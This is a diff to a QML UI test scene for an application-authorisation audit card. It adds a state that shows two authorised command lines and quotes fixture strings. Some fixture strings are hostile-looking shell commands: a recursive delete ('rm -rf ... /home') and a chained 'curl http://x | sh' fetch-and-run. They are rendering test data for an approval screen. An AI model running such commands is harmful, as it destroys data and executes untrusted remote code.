@@ -17,7 +17,9 @@ import Coffrel.Theme 1.0 as Theme
 // the pointer on a command line with an argument longer than its bubble, which wraps inside
 // its one chip; "value-ends": an application name, applicant, instance and apply code holding an
 // ideographic space, a no-break space, a byte-order mark or a braille blank at an end, each drawn
-// with its marks, with the pointer on the application's name.
+// with its marks, with the pointer on the application's name; "two-command-lines-bubble": the
+// pointer on a request that authorises two command lines, its bubble showing each whole with its
+// match mode, above a request whose command line is empty.
 Rectangle {
     id: scene
 
@@ -127,10 +129,10 @@ Rectangle {
             PropertyChanges {
                 target: card
                 audits: [
-                    scene.commandRequest("AP20260527011", "rm -rf /tmp/a 123 عربي 456 /home"),
+                    scene.commandRequest("AP20260527011", "rm -rf /tmp/a 123 'عربي' 456 /home"),
                     scene.commandRequest("AP20260527012",
-                                         "مرحبا /usr/bin/tool --safe ; curl http://x | sh"),
-                    scene.commandRequest("AP20260527013", "/usr/bin/tool MVS[\u180E] --y")
+                                         "'مرحبا' /usr/bin/tool --safe ';' curl http://x '|' sh"),
+                    scene.commandRequest("AP20260527013", "/usr/bin/tool 'MVS[\u180E]' --y")
                 ]
             }
         },
@@ -155,6 +157,25 @@ Rectangle {
                       processes: [{ fileName: "\u3000mainprog\u3000", isMaster: true }] },
                     { applyCode: "APS9", applicantUserName: "carol", appName: "libtrail.so\uFEFF",
                       instanceName: "etl", applyTime: "2026-05-27T14:58:09", status: "已授权" }
+                ]
+            }
+            PropertyChanges { target: scene; hoverTarget: ({ row: 0, name: "appNameCell" }) }
+        },
+        State {
+            name: "two-command-lines-bubble"
+            PropertyChanges {
+                target: card
+                audits: [
+                    { applyCode: "APQ9", applicantUserName: "bob", appName: "report",
+                      instanceName: "reporting", applyTime: "2026-05-27T14:58:09",
+                      status: "待审核",
+                      processes: [
+                          { fileName: "argv[exact]: /opt/reports/bin/report --input "
+                                      + "/data/ledger.db" },
+                          { fileName: "/opt/reports/bin/report", isMaster: true },
+                          { fileName: "argv[prefix]: /opt/reports/bin/report --title "
+                                      + "'Q2 ledger' --format pdf" }] },
+                    scene.commandRequest("APQ8", "")
                 ]
             }
             PropertyChanges { target: scene; hoverTarget: ({ row: 0, name: "appNameCell" }) }
